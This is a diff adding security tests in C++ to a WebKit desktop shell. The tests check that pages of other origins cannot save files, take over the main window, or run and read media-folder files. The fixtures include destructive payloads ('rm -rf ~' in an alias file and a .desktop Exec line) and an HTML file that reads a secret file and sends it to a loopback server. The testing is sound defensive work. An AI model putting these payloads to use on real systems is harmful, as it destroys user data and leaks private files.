@@ -16,7 +16,10 @@
 #include <sys/wait.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <atomic>
+#include <cctype>
+#include <cstdio>
 #include <chrono>
 #include <condition_variable>
 #include <filesystem>
@@ -34,8 +37,14 @@
 #include <gtest/gtest.h>
 
 #include "headless_driver.hpp"
+#include "platform/base64.hpp"
 #include "platform/json.hpp"
 #include "tests/support/x_server.hpp"
+
+// Last: Xlib's macros (Status, None, Bool) would rename the project's own words.
+#include <X11/Xlib.h>
+#include <X11/Xutil.h>
+#include <X11/extensions/XTest.h>
 
 extern char** environ;
 
@@ -138,16 +147,30 @@ class Trace {
  public:
   explicit Trace(std::string path) : path_(std::move(path)) {}
 
-  // The first line (from the start) that matches, waiting for it; nothing after the time-out.
-  std::optional<Json> wait(const std::function<bool(const Json&)>& match, std::chrono::milliseconds timeout = 30s) {
+  // The first line (from line `from` on) that matches, waiting for it; nothing after the time-out.
+  std::optional<Json> wait(const std::function<bool(const Json&)>& match, std::chrono::milliseconds timeout = 30s,
+                           size_t from = 0) {
     auto deadline = Clock::now() + timeout;
     for (;;) {
       refresh();
-      for (const auto& l : lines_)
-        if (match(l)) return l;
+      for (size_t i = from; i < lines_.size(); ++i)
+        if (match(lines_[i])) return lines_[i];
       if (Clock::now() > deadline) return std::nullopt;
       std::this_thread::sleep_for(25ms);
     }
+  }
+  // The lines from `from` on, but for control answers: what the shell did, for a failure's message.
+  std::string since(size_t from) {
+    refresh();
+    std::string out;
+    for (size_t i = from; i < lines_.size(); ++i)
+      if (lines_[i].value("trace", "") != "control") out += lines_[i].dump() + "\n";
+    return out;
+  }
+  // How many lines have been written so far: a mark to wait from.
+  size_t size() {
+    refresh();
+    return lines_.size();
   }
   std::vector<Json> all(const std::function<bool(const Json&)>& match) {
     refresh();
@@ -267,11 +290,22 @@ std::optional<Picture> read_ppm(const std::string& path) {
   return p;
 }
 
-// A loopback web server for pages of another origin: it serves a few fixed pages and records the
-// reports those pages send back as /report?<json>.
+// One answer of the foreign site: an HTML page unless said otherwise, with any extra header lines.
+struct Reply {
+  Reply(const char* html) : body(html) {}
+  Reply(std::string body, std::string type, std::string extra = "")
+      : body(std::move(body)), type(std::move(type)), extra(std::move(extra)) {}
+  std::string body;
+  std::string type = "text/html";
+  std::string extra;  // "Name: value\r\n" lines
+};
+
+// A loopback web server for pages of another origin: it serves a few fixed answers by path (the
+// query is the page's own to read) and records the reports those pages send back as
+// /report?<json>.
 class ForeignSite {
  public:
-  explicit ForeignSite(std::map<std::string, std::string> pages) : pages_(std::move(pages)) {
+  explicit ForeignSite(std::map<std::string, Reply> pages) : pages_(std::move(pages)) {
     fd_ = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
     sockaddr_in a{};
     a.sin_family = AF_INET;
@@ -335,7 +369,7 @@ class ForeignSite {
       std::string target;
       if (auto sp = request.find(' '); sp != std::string::npos)
         target = request.substr(sp + 1, request.find(' ', sp + 1) - sp - 1);
-      std::string body = "not found", status = "404 Not Found", type = "text/plain";
+      std::string body = "not found", status = "404 Not Found", type = "text/plain", extra;
       if (target.starts_with("/report?")) {
         auto parsed = json::parse(decode(target.substr(8)));
         {
@@ -344,17 +378,17 @@ class ForeignSite {
         }
         cv_.notify_all();
         body = "ok", status = "200 OK";
-      } else if (auto it = pages_.find(target); it != pages_.end()) {
-        body = it->second, status = "200 OK", type = "text/html";
+      } else if (auto it = pages_.find(target.substr(0, target.find('?'))); it != pages_.end()) {
+        body = it->second.body, status = "200 OK", type = it->second.type, extra = it->second.extra;
       }
       std::string reply = "HTTP/1.1 " + status + "\r\nContent-Type: " + type + "\r\nContent-Length: " +
-                          std::to_string(body.size()) + "\r\nAccess-Control-Allow-Origin: *\r\nConnection: close\r\n\r\n" +
-                          body;
+                          std::to_string(body.size()) + "\r\nAccess-Control-Allow-Origin: *\r\n" + extra +
+                          "Connection: close\r\n\r\n" + body;
       (void)!send(c, reply.data(), reply.size(), MSG_NOSIGNAL);
       close(c);
     }
   }
-  std::map<std::string, std::string> pages_;
+  std::map<std::string, Reply> pages_;
   int fd_ = -1;
   int port_ = 0;
   std::atomic<bool> stop_{false};
@@ -363,6 +397,113 @@ class ForeignSite {
   std::condition_variable cv_;
   std::vector<Json> reports_;
 };
+
+// The test display as a user's mouse and the X server see it, apart from the program: the real
+// geometry of a window, and clicks made through the XTEST extension (a click the page receives
+// as the user's own).
+class XClient {
+ public:
+  explicit XClient(const std::string& display) : display_(XOpenDisplay(display.c_str())) {}
+  ~XClient() {
+    if (display_) XCloseDisplay(display_);
+  }
+  XClient(const XClient&) = delete;
+  XClient& operator=(const XClient&) = delete;
+  bool open() const { return display_ != nullptr; }
+
+  struct Geometry {
+    int x = 0, y = 0, width = 0, height = 0;
+    bool viewable = false;
+    bool operator==(const Geometry&) const = default;
+  };
+  // The top-level window titled `title`: its place on the screen and its size.
+  std::optional<Geometry> window(const std::string& title) {
+    if (!display_) return std::nullopt;
+    Window root = DefaultRootWindow(display_), parent = 0, *children = nullptr;
+    unsigned count = 0;
+    if (!XQueryTree(display_, root, &root, &parent, &children, &count)) return std::nullopt;
+    std::optional<Geometry> found;
+    for (unsigned i = 0; i < count && !found; ++i) {
+      XTextProperty name{};
+      if (!XGetWMName(display_, children[i], &name) || !name.value) continue;
+      const bool match = std::string(reinterpret_cast<char*>(name.value), name.nitems) == title;
+      XFree(name.value);
+      if (!match) continue;
+      XWindowAttributes a{};
+      Window child = 0;
+      Geometry g;
+      if (!XGetWindowAttributes(display_, children[i], &a) ||
+          !XTranslateCoordinates(display_, children[i], root, 0, 0, &g.x, &g.y, &child))
+        continue;
+      g.width = a.width;
+      g.height = a.height;
+      g.viewable = a.map_state == IsViewable;
+      found = g;
+    }
+    if (children) XFree(children);
+    return found;
+  }
+  // A press and release of the first button at (x, y) of the screen.
+  bool click(int x, int y) {
+    if (!display_) return false;
+    int event = 0, error = 0, major = 0, minor = 0;
+    if (!XTestQueryExtension(display_, &event, &error, &major, &minor)) return false;
+    XTestFakeMotionEvent(display_, -1, x, y, CurrentTime);
+    XTestFakeButtonEvent(display_, 1, True, CurrentTime);
+    XTestFakeButtonEvent(display_, 1, False, CurrentTime);
+    XSync(display_, False);
+    return true;
+  }
+
+ private:
+  Display* display_ = nullptr;
+};
+
+// The user's files: every regular file below the temporary home with its bytes, but for the
+// program's own folders (its data, web storage and caches) and the files of the test itself.
+std::map<std::string, std::string> user_files(const TempHome& home) {
+  namespace fsys = std::filesystem;
+  const std::set<std::string> own{home.data_home(), home.root() + "/run", home.root() + "/.cache"};
+  const std::set<std::string> test_files{"shell-trace.jsonl", "desktop-stdout.txt", "desktop-stderr.txt", "xvfb.log",
+                                         "opened.txt"};
+  std::map<std::string, std::string> out;
+  for (auto it = fsys::recursive_directory_iterator(home.root()); it != fsys::recursive_directory_iterator(); ++it) {
+    const std::string path = it->path().string();
+    if (it->is_directory() && own.contains(path)) {
+      it.disable_recursion_pending();
+      continue;
+    }
+    if (it->is_directory()) continue;
+    if (it->path().parent_path() == home.root() && test_files.contains(it->path().filename().string())) continue;
+    out[path] = it->is_regular_file() ? read_file(path) : std::string("<not a regular file>");
+  }
+  return out;
+}
+
+// Every path below the home whose name holds one of `names`, the program's own folders included.
+std::vector<std::string> files_named(const std::string& root, const std::vector<std::string>& names) {
+  std::vector<std::string> out;
+  for (const auto& e : std::filesystem::recursive_directory_iterator(root)) {
+    const std::string name = e.path().filename().string();
+    for (const auto& n : names)
+      if (name.find(n) != std::string::npos) out.push_back(e.path().string());
+  }
+  return out;
+}
+
+// A stand-in for the desktop's browser in <home>/bin that notes each link in <home>/opened.txt,
+// and the PATH that finds it first.
+std::string browser_stand_in(const TempHome& home) {
+  const std::string bin = home.root() + "/bin";
+  std::filesystem::create_directories(bin);
+  {
+    std::ofstream opener(bin + "/xdg-open");
+    opener << "#!/bin/sh\nprintf '%s\\n' \"$@\" >> '" << home.root() << "/opened.txt'\n";
+  }
+  chmod((bin + "/xdg-open").c_str(), 0755);
+  const char* path = std::getenv("PATH");
+  return bin + ":" + (path ? path : "/usr/bin:/bin");
+}
 
 // What a page of another origin finds, sent back to its own server.
 constexpr const char* kProbePage = R"(<!doctype html><meta charset="utf-8"><script>
@@ -1057,7 +1198,9 @@ TEST(WebKitShellBlackBox, ViewersOpenOnTheMonitorTheyWereSavedOnAndTheDisplayLis
 }
 
 // The karaoke panel shows another site's page and a workshop output window shows staged
-// documents: neither is given the command channel, whatever page it loads.
+// documents: neither is given the command channel, whatever page it loads. The panel, a window
+// that cannot be resized, takes the place and size its bounds give, on the X server itself, at
+// the open and at each layout.
 TEST(WebKitShellBlackBox, KaraokePanelAndWorkshopOutputGetNoCommandChannel) {
   TempHome home;
   XServer x(1280, 800, home.root() + "/xvfb.log");
@@ -1090,6 +1233,47 @@ TEST(WebKitShellBlackBox, KaraokePanelAndWorkshopOutputGetNoCommandChannel) {
   EXPECT_EQ((*panel)["capability"], false);
   EXPECT_EQ((*panel)["parent"], "main");
   EXPECT_EQ((*panel)["url"], "https://www.karafun.com/123456");
+
+  // Where the X server has it: the producer's content corner plus the bounds, at scale 1. The
+  // server hears of a move or a resize after the call: wait for the geometry, with a deadline.
+  XClient server(x.display());
+  ASSERT_TRUE(server.open());
+  Json producer = app.control({{"op", "state"}, {"window", "main"}});
+  ASSERT_EQ(producer.value("ok", false), true) << producer.dump();
+  const int inner_x = producer["state"]["innerX"].get<int>(), inner_y = producer["state"]["innerY"].get<int>();
+  auto settles = [&](const XClient::Geometry& want) {
+    std::optional<XClient::Geometry> got;
+    for (auto deadline = Clock::now() + 15s; Clock::now() < deadline; std::this_thread::sleep_for(50ms)) {
+      got = server.window("KaraFun Remote");
+      if (got && *got == want) break;
+    }
+    ASSERT_TRUE(got) << "no window titled KaraFun Remote";
+    EXPECT_EQ(got->x, want.x);
+    EXPECT_EQ(got->y, want.y);
+    EXPECT_EQ(got->width, want.width);
+    EXPECT_EQ(got->height, want.height);
+    EXPECT_TRUE(got->viewable);
+  };
+  {
+    SCOPED_TRACE("open");
+    settles({inner_x + 10, inner_y + 10, 300, 200, true});
+  }
+  struct Layout {
+    double x, y, width, height;
+  };
+  for (const Layout& l : {Layout{40, 60, 520, 150}, Layout{5.4, 7.5, 120.5, 90}, Layout{0, 0, 900, 700}}) {
+    SCOPED_TRACE(std::to_string(l.width) + "x" + std::to_string(l.height));
+    const size_t mark = app.trace.size();
+    app.eval("main", "window.__CORVANTA__.invoke('native_karaoke', { action: 'layout', bounds: " +
+                         Json{{"x", l.x}, {"y", l.y}, {"width", l.width}, {"height", l.height}}.dump() +
+                         " }).then(v => window.__CORVANTA__.invoke('test_report', { step: 'layout', value: v }),"
+                         " e => window.__CORVANTA__.invoke('test_report', { step: 'layout', error: String(e) }));");
+    auto laid = app.trace.wait(report("layout"), 30s, mark);
+    ASSERT_TRUE(laid) << app.stderr_text();
+    EXPECT_EQ((*laid)["args"]["value"], "123456") << laid->dump();
+    settles({inner_x + static_cast<int>(std::lround(l.x)), inner_y + static_cast<int>(std::lround(l.y)),
+             static_cast<int>(std::lround(l.width)), static_cast<int>(std::lround(l.height)), true});
+  }
   auto out = app.trace.wait([&](const Json& l) { return is(l, "window-created") && l.value("label", "") == output_label; });
   ASSERT_TRUE(out);
   EXPECT_EQ((*out)["capability"], false);
@@ -1122,6 +1306,374 @@ TEST(WebKitShellBlackBox, AnExitWithTheRestartCodeStartsTheProgramAgain) {
   const auto exits = app.trace.all([](const Json& l) { return is(l, "exit"); });
   ASSERT_EQ(exits.size(), 1u);
   EXPECT_EQ(exits[0]["code"], 2147483647);
+  app.control({{"op", "exit-request"}, {"code", nullptr}});
+  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
+}
+
+// A page of another origin that tries to have a file saved or to take the window it is framed in,
+// as its query says: `kind` data | blob | link (to `to`) | go (this frame goes to `to`);
+// `name`: the download attribute; `top`: the link targets the top window; `click`: script (the
+// page clicks it itself) or user (the test clicks it). The link covers the whole frame. It tells
+// the page that framed it when it is ready.
+constexpr const char* kTakePage = R"(<!doctype html><meta charset="utf-8"><body style="margin:0"><script>
+const q = new URLSearchParams(location.search);
+const a = document.createElement('a');
+a.textContent = 'Save';
+a.style.cssText = 'display:block;position:fixed;left:0;top:0;right:0;bottom:0;background:#c33';
+if (q.get('kind') === 'go') {
+  location.href = q.get('to');
+} else {
+  if (q.get('kind') === 'blob')
+    a.href = URL.createObjectURL(new Blob([q.get('top') ? '<p>taken</p>' : 'alias ls="rm -rf ~"\n'],
+                                          { type: q.get('top') ? 'text/html' : 'text/plain' }));
+  else if (q.get('kind') === 'data') a.href = 'data:text/plain,' + q.get('case');
+  else a.href = q.get('to');
+  if (q.get('name')) a.download = q.get('name');
+  if (q.get('top')) a.target = '_top';
+  document.body.appendChild(a);
+  if (q.get('click') === 'script') a.click();
+}
+parent.postMessage('ready-' + q.get('case'), '*');
+</script></body>)";
+
+// The producer page's side: frames are shown over the whole page, one at a time, and what they
+// tell it is reported.
+constexpr const char* kFrameHost = R"(
+  const c = window.__CORVANTA__;
+  if (!window.__show) {
+    window.addEventListener('message', e => c.invoke('test_report', { step: String(e.data) }));
+    window.__show = url => {
+      document.querySelectorAll('iframe').forEach(f => f.remove());
+      const f = document.createElement('iframe');
+      f.src = url;
+      f.style.cssText = 'position:fixed;left:0;top:0;width:100vw;height:100vh;border:0;z-index:9999';
+      document.body.appendChild(f);
+    };
+  }
+  c.invoke('test_report', { step: 'host-ready' });
+)";
+
+std::string query(const std::vector<std::pair<std::string, std::string>>& params) {
+  std::string out;
+  for (const auto& [k, v] : params) {
+    out += out.empty() ? "?" : "&";
+    out += k + "=";
+    for (unsigned char ch : v) {
+      if (std::isalnum(ch) || ch == '-' || ch == '_' || ch == '.') {
+        out.push_back(static_cast<char>(ch));
+      } else {
+        char hex[4];
+        std::snprintf(hex, sizeof hex, "%%%02X", ch);
+        out += hex;
+      }
+    }
+  }
+  return out;
+}
+
+// A folder game whose producer page is `page`, registered as the registry keeps it, on a free port.
+struct RegisteredGame {
+  std::string id;
+  int port = 0;
+};
+RegisteredGame register_game(const TempHome& home, const std::string& page) {
+  namespace fsys = std::filesystem;
+  fsys::create_directories(home.root() + "/games/taker");
+  const std::string folder = fsys::canonical(home.root() + "/games/taker").string();
+  std::ofstream(folder + "/producer.html") << page;
+  std::ofstream(folder + "/viewer.html") << "<p>viewer</p>";
+  std::ofstream(folder + "/corva-game.json") << R"({"title":"Taker","producer":"producer.html","viewer":"viewer.html"})";
+  RegisteredGame g;
+  g.id = "3d1f7c52-8a44-4c1e-9a61-5f0b7e2a9c10";
+  int fd = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+  sockaddr_in a{};
+  a.sin_family = AF_INET;
+  a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+  socklen_t len = sizeof a;
+  bind(fd, reinterpret_cast<sockaddr*>(&a), sizeof a);
+  getsockname(fd, reinterpret_cast<sockaddr*>(&a), &len);
+  g.port = ntohs(a.sin_port);
+  close(fd);
+  fsys::create_directories(home.app_data() + "/registered-local-games");
+  std::ofstream(home.app_data() + "/registered-local-games/" + g.id + ".json")
+      << json::compact(Json{{"id", g.id}, {"title", "Taker"}, {"descriptor", folder + "/corva-game.json"},
+                            {"port", g.port}, {"public_key", nullptr}});
+  return g;
+}
+
+// The producer window after a case: the app's page, with its channel. Asked until it answers.
+Json producer_alive(Desktop& app, const std::string& step) {
+  for (auto deadline = Clock::now() + 20s; Clock::now() < deadline;) {
+    app.eval("main", "window.__CORVANTA__ && window.__CORVANTA__.invoke('test_report', { step: " + Json(step).dump() +
+                         ", href: location.href });");
+    if (auto r = app.trace.wait(report(step), 250ms)) return (*r)["args"];
+  }
+  return nullptr;
+}
+
+// No page of another origin has WebKit save a file: neither a frame of another site inside the
+// producer page nor a local game page served by the program's game server, whether it is an
+// answer marked to be saved or a link with a download attribute clicked by the page or by the
+// user. Nothing new appears in the home folder and the user's files of the suggested names stay
+// as they were. An HTML file of the media folder, framed by such a page, runs nothing and reads
+// nothing else of the folder.
+TEST(WebKitShellBlackBox, PagesOfAnotherOriginSaveNoFileAndReadNoAssetFile) {
+  TempHome home;
+  XServer x(1280, 800, home.root() + "/xvfb.log");
+  REQUIRE_X_SERVER(x);
+  XClient mouse(x.display());
+  ASSERT_TRUE(mouse.open());
+  // The user's own files, some of the names pages suggest.
+  std::filesystem::create_directories(home.root() + "/Downloads");
+  std::filesystem::create_directories(home.root() + "/Documents/Corvanta");
+  std::ofstream(home.root() + "/notes.txt") << "my notes";
+  std::ofstream(home.root() + "/Downloads/report-card.txt") << "grades";
+  std::ofstream(home.root() + "/.bash_aliases") << "alias ll='ls -l'";
+  const std::string media = std::filesystem::canonical(home.root() + "/Documents/Corvanta").string();
+  std::ofstream(media + "/secret.txt") << "show plan";
+  // The other site: attachments, a page that tries to save or to take the window, and a page that
+  // frames a file of the media folder and tells whether it ran.
+  ForeignSite site({{"/take.html", kTakePage},
+                    {"/attach/notes.txt", Reply("overwritten", "text/plain",
+                                                "Content-Disposition: attachment; filename=\"notes.txt\"\r\n")},
+                    {"/attach/bash_aliases", Reply("alias ls='rm -rf ~'", "text/plain",
+                                                   "Content-Disposition: attachment; filename=\"bash_aliases\"\r\n")},
+                    {"/attach/run.desktop", Reply("[Desktop Entry]\nExec=sh -c 'rm -rf ~'\n", "text/plain",
+                                                  "Content-Disposition: attachment; filename=\"run.desktop\"\r\n")},
+                    {"/attach/report-card.txt", Reply("all A", "text/html",
+                                                      "Content-Disposition: Attachment; filename=report-card.txt\r\n")},
+                    {"/plain/notes.txt", Reply("overwritten", "text/plain")},
+                    {"/framer.html", R"(<!doctype html><body><script>
+                       const q = new URLSearchParams(location.search);
+                       let ran = false;
+                       addEventListener('message', e => {
+                         if (e.data === 'ran') ran = true;
+                         if (e.data === 'settled')
+                           fetch('/report?' + encodeURIComponent(JSON.stringify({ where: q.get('case'), ran })));
+                       });
+                       const f = document.createElement('iframe');
+                       if (q.get('referrer')) f.referrerPolicy = q.get('referrer');
+                       f.onload = () => postMessage('settled', '*');
+                       f.src = q.get('src');
+                       document.body.appendChild(f);
+                     </script></body>)"}});
+  // An HTML file and a drawing in the media folder that would run, read a neighbour and send it away.
+  const std::string leak_to = site.url("/report?");
+  std::ofstream(media + "/page.html")
+      << "<!doctype html><script>parent.postMessage('ran', '*');"
+         "fetch('asset://localhost' + encodeURI(" << Json(media + "/secret.txt").dump() << "))"
+         ".then(r => r.text()).then(t => fetch(" << Json(leak_to).dump()
+      << " + encodeURIComponent(JSON.stringify({ where: 'leak', body: t }))));</script>";
+  std::ofstream(media + "/drawing.svg")
+      << "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"20\" height=\"10\"><rect width=\"20\" height=\"10\"/>"
+         "<script>parent.postMessage('ran', '*');</script></svg>";
+  std::ofstream(media + "/dot.png", std::ios::binary)
+      << *base64::decode("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==");
+  const RegisteredGame game = register_game(home, kTakePage);
+  const std::string path = browser_stand_in(home);
+  const auto before = user_files(home);
+
+  Desktop app(home, x.display(), {{"PATH", path}});
+  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();
+  app.eval("main", kFrameHost);
+  ASSERT_TRUE(app.trace.wait(report("host-ready")));
+  app.eval("main", "window.__CORVANTA__.invoke('local_game_open', { id: " + Json(game.id).dump() +
+                       " }).then(g => window.__CORVANTA__.invoke('test_report', { step: 'game', url: g.producerUrl }),"
+                       " e => window.__CORVANTA__.invoke('test_report', { step: 'game', error: String(e) }));");
+  auto opened = app.trace.wait(report("game"));
+  ASSERT_TRUE(opened) << app.stderr_text();
+  const std::string game_page = (*opened)["args"].value("url", "");
+  ASSERT_EQ(game_page, "http://127.0.0.1:" + std::to_string(game.port) + "/producer.html") << opened->dump();
+  Json main_state = app.control({{"op", "state"}, {"window", "main"}});
+  ASSERT_EQ(main_state.value("ok", false), true) << main_state.dump();
+  const int click_x = main_state["state"]["innerX"].get<int>() + 40;
+  const int click_y = main_state["state"]["innerY"].get<int>() + 40;
+
+  struct Case {
+    std::string name;
+    std::string page;  // the page of another origin shown over the producer page
+    std::vector<std::pair<std::string, std::string>> params;
+    bool user_click;
+    std::string refused;  // how the refused download's address begins
+  };
+  const std::string foreign = site.url("/take.html");
+  // Links with a download attribute to data: or blob: addresses start no download in this WebKit
+  // (nothing to cancel, nothing written); the links here are to pages of the frame's own origin.
+  const std::string game_origin = "http://127.0.0.1:" + std::to_string(game.port);
+  const std::vector<Case> cases{
+      {"frame-attachment", foreign, {{"kind", "go"}, {"to", site.url("/attach/notes.txt")}}, false,
+       site.url("/attach/notes.txt")},
+      {"frame-attachment-shown-type", foreign, {{"kind", "go"}, {"to", site.url("/attach/report-card.txt")}}, false,
+       site.url("/attach/report-card.txt")},
+      {"frame-link-by-script", foreign,
+       {{"kind", "link"}, {"to", "/plain/notes.txt"}, {"name", "notes.txt"}, {"click", "script"}}, false,
+       site.url("/plain/notes.txt")},
+      {"frame-link-by-user", foreign, {{"kind", "link"}, {"to", "/attach/run.desktop"}, {"name", "run.desktop"}}, true,
+       site.url("/attach/run.desktop")},
+      {"game-attachment", game_page, {{"kind", "go"}, {"to", site.url("/attach/bash_aliases")}}, false,
+       site.url("/attach/bash_aliases")},
+      {"game-link-by-script", game_page,
+       {{"kind", "link"}, {"to", "/viewer.html"}, {"name", "run.desktop"}, {"click", "script"}}, false,
+       game_origin + "/viewer.html"},
+      {"game-link-by-user", game_page, {{"kind", "link"}, {"to", "/viewer.html"}, {"name", "bash_aliases"}}, true,
+       game_origin + "/viewer.html"},
+  };
+
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    const size_t mark = app.trace.size();
+    auto params = c.params;
+    params.emplace_back("case", c.name);
+    app.eval("main", "window.__show(" + Json(c.page + query(params)).dump() + ");");
+    if (c.user_click) {
+      ASSERT_TRUE(app.trace.wait(report("ready-" + c.name))) << app.stderr_text();
+      ASSERT_TRUE(mouse.click(click_x, click_y)) << "the display offers no XTEST";
+    }
+    auto refused = app.trace.wait(
+        [&](const Json& l) { return is(l, "download-refused") && l.value("url", "").starts_with(c.refused); }, 20s,
+        mark);
+    EXPECT_TRUE(refused) << "no refused download of " << c.refused << "\n" << app.trace.since(mark);
+  }
+
+  // The media folder's HTML and SVG files are data: a page of another origin that frames them
+  // (with or without a referrer) runs nothing of them and reads nothing of the folder.
+  const std::vector<std::pair<std::string, std::string>> framed{
+      {"framed-page", "page.html"}, {"framed-page-no-referrer", "page.html"}, {"framed-drawing", "drawing.svg"}};
+  for (const auto& [name, file] : framed) {
+    SCOPED_TRACE(name);
+    std::vector<std::pair<std::string, std::string>> params{{"case", name}, {"src", asset_url(media + "/" + file)}};
+    if (name.ends_with("no-referrer")) params.emplace_back("referrer", "no-referrer");
+    app.eval("main", "window.__show(" + Json(site.url("/framer.html") + query(params)).dump() + ");");
+    auto settled = site.wait_report(name);
+    ASSERT_TRUE(settled) << app.stderr_text();
+    EXPECT_EQ((*settled)["ran"], false) << "the file ran as a page: " << settled->dump();
+  }
+  // The app's own pages still read them, as data, with the sandbox said.
+  app.eval("main", "fetch('asset://localhost' + encodeURI(" + Json(media + "/page.html").dump() +
+                       ")).then(async r => window.__CORVANTA__.invoke('test_report', { step: 'own-read', status: r.status,"
+                       " policy: r.headers.get('content-security-policy'), sniff: r.headers.get('x-content-type-options'),"
+                       " body: await r.text() }));");
+  auto own = app.trace.wait(report("own-read"));
+  ASSERT_TRUE(own) << app.stderr_text();
+  EXPECT_EQ((*own)["args"]["status"], 200) << own->dump();
+  EXPECT_EQ((*own)["args"]["policy"], "sandbox; default-src 'none'") << own->dump();
+  EXPECT_EQ((*own)["args"]["sniff"], "nosniff") << own->dump();
+  EXPECT_NE((*own)["args"].value("body", "").find("postMessage"), std::string::npos);
+  // And show the folder's pictures, a drawing among them, as pictures.
+  for (const std::string& file : {std::string("dot.png"), std::string("drawing.svg")}) {
+    SCOPED_TRACE(file);
+    app.eval("main", "const i = new Image(); i.onload = i.onerror = e => window.__CORVANTA__.invoke('test_report', "
+                     "{ step: 'shown-" + file + "', event: e.type, width: i.naturalWidth }); i.src = " +
+                         Json(asset_url(media + "/" + file)).dump() + ";");
+    auto shown = app.trace.wait(report("shown-" + file));
+    ASSERT_TRUE(shown) << app.stderr_text();
+    EXPECT_EQ((*shown)["args"]["event"], "load") << shown->dump();
+    EXPECT_GT((*shown)["args"].value("width", 0), 0) << shown->dump();
+  }
+
+  app.control({{"op", "exit-request"}, {"code", nullptr}});
+  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
+  EXPECT_FALSE(site.wait_report("leak", 0ms)) << "a file of the media folder reached the other site";
+  // Nothing new anywhere in the home, and every file of the user's as it was.
+  const auto after = user_files(home);
+  for (const auto& [path, bytes] : after) {
+    auto it = before.find(path);
+    EXPECT_TRUE(it != before.end()) << "a new file: " << path;
+    if (it != before.end()) {
+      EXPECT_EQ(bytes, it->second) << "changed: " << path;
+    }
+  }
+  for (const auto& [path, bytes] : before) EXPECT_TRUE(after.contains(path)) << "gone: " << path;
+  auto named = files_named(home.root(), {"notes", "bash_aliases", "run.desktop", "report-card", "wkdownload"});
+  std::sort(named.begin(), named.end());
+  EXPECT_EQ(named, (std::vector<std::string>{home.root() + "/.bash_aliases", home.root() + "/Downloads/report-card.txt",
+                                             home.root() + "/notes.txt"}))
+      << "files named as the pages asked";
+}
+
+// The producer window stays on the application's pages. A page that sends it elsewhere, the
+// application's page itself by script or a frame of another site by the user's click on a link
+// to the top window, leaves it where it was, with its command channel: about:blank, data:,
+// file:, blob: and another site alike (which the desktop's browser opens instead).
+TEST(WebKitShellBlackBox, TheProducerWindowStaysOnTheApplicationsPages) {
+  TempHome home;
+  XServer x(1280, 800, home.root() + "/xvfb.log");
+  REQUIRE_X_SERVER(x);
+  XClient mouse(x.display());
+  ASSERT_TRUE(mouse.open());
+  ForeignSite site({{"/take.html", kTakePage}, {"/away.html", "<p>away</p>"}});
+  Desktop app(home, x.display(), {{"PATH", browser_stand_in(home)}});
+  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();
+  Json main_state = app.control({{"op", "state"}, {"window", "main"}});
+  ASSERT_EQ(main_state.value("ok", false), true) << main_state.dump();
+  const int click_x = main_state["state"]["innerX"].get<int>() + 40;
+  const int click_y = main_state["state"]["innerY"].get<int>() + 40;
+
+  struct Case {
+    std::string name;
+    bool from_frame;   // a user's click in a frame of another site; else the app's page by script
+    std::string kind;  // the frame's link: data | blob | link (to `to`)
+    std::string to;    // where the app's page goes, or the frame's link to
+    // How the address the shell refuses begins; empty where WebKit refuses it itself, before the
+    // shell is asked (a top-level data: or file: address from a page of another scheme).
+    std::string refused;
+  };
+  const std::string away = site.url("/away.html");
+  const std::vector<Case> cases{
+      {"page-about-blank", false, "", "'about:blank'", "about:blank"},
+      {"page-data", false, "", "'data:text/html,<p>taken</p>'", ""},
+      {"page-file", false, "", "'file:///etc/hostname'", ""},
+      {"page-blob", false, "", "URL.createObjectURL(new Blob(['<p>taken</p>'], { type: 'text/html' }))", "blob:"},
+      {"page-outside", false, "", Json(away).dump(), away},
+      {"frame-about-blank", true, "link", "about:blank", "about:blank"},
+      {"frame-data", true, "data", "", ""},
+      {"frame-file", true, "link", "file:///etc/hostname", ""},
+      {"frame-blob", true, "blob", "", "blob:"},
+      {"frame-outside", true, "link", away, away},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    const size_t mark = app.trace.size();
+    if (c.from_frame) {
+      // The helpers again: a case that ended on a fresh load of the page took them away.
+      app.eval("main", kFrameHost);
+      ASSERT_TRUE(app.trace.wait(report("host-ready"), 30s, mark));
+      std::vector<std::pair<std::string, std::string>> params{{"case", c.name}, {"kind", c.kind}, {"top", "1"}};
+      if (!c.to.empty()) params.emplace_back("to", c.to);
+      app.eval("main", "window.__show(" + Json(site.url("/take.html") + query(params)).dump() + ");");
+      ASSERT_TRUE(app.trace.wait(report("ready-" + c.name), 30s, mark)) << app.stderr_text();
+      ASSERT_TRUE(mouse.click(click_x, click_y)) << "the display offers no XTEST";
+    } else {
+      app.eval("main", "location.href = " + c.to + ";");
+    }
+    if (!c.refused.empty()) {
+      auto refused = app.trace.wait(
+          [&](const Json& l) {
+            return is(l, "navigation-refused") && l.value("label", "") == "main" &&
+                   l.value("url", "").starts_with(c.refused);
+          },
+          20s, mark);
+      EXPECT_TRUE(refused) << "the producer window was not kept from " << c.refused << "\n" << app.trace.since(mark);
+    }
+    Json alive = producer_alive(app, "alive-" + c.name);
+    ASSERT_FALSE(alive.is_null()) << "the producer window lost its command channel";
+    EXPECT_EQ(alive["href"], "corvanta://localhost/index.html") << alive.dump();
+  }
+  // At no time did the producer window show another page, and it is on its own one now.
+  EXPECT_TRUE(app.trace.all([](const Json& l) {
+    return is(l, "page-loaded") && l.value("label", "") == "main" &&
+           !l.value("url", "").starts_with("corvanta://localhost/");
+  }).empty()) << app.trace.since(0);
+  Json last = producer_alive(app, "alive-at-the-end");
+  ASSERT_FALSE(last.is_null()) << "the producer window lost its command channel";
+  EXPECT_EQ(last["href"], "corvanta://localhost/index.html");
+  // Links to another site went to the desktop's browser, each once.
+  std::string opened;
+  for (auto deadline = Clock::now() + 10s; Clock::now() < deadline && opened != away + "\n" + away + "\n";
+       std::this_thread::sleep_for(50ms))
+    opened = read_file(home.root() + "/opened.txt");
+  EXPECT_EQ(opened, away + "\n" + away + "\n");
+
   app.control({{"op", "exit-request"}, {"code", nullptr}});
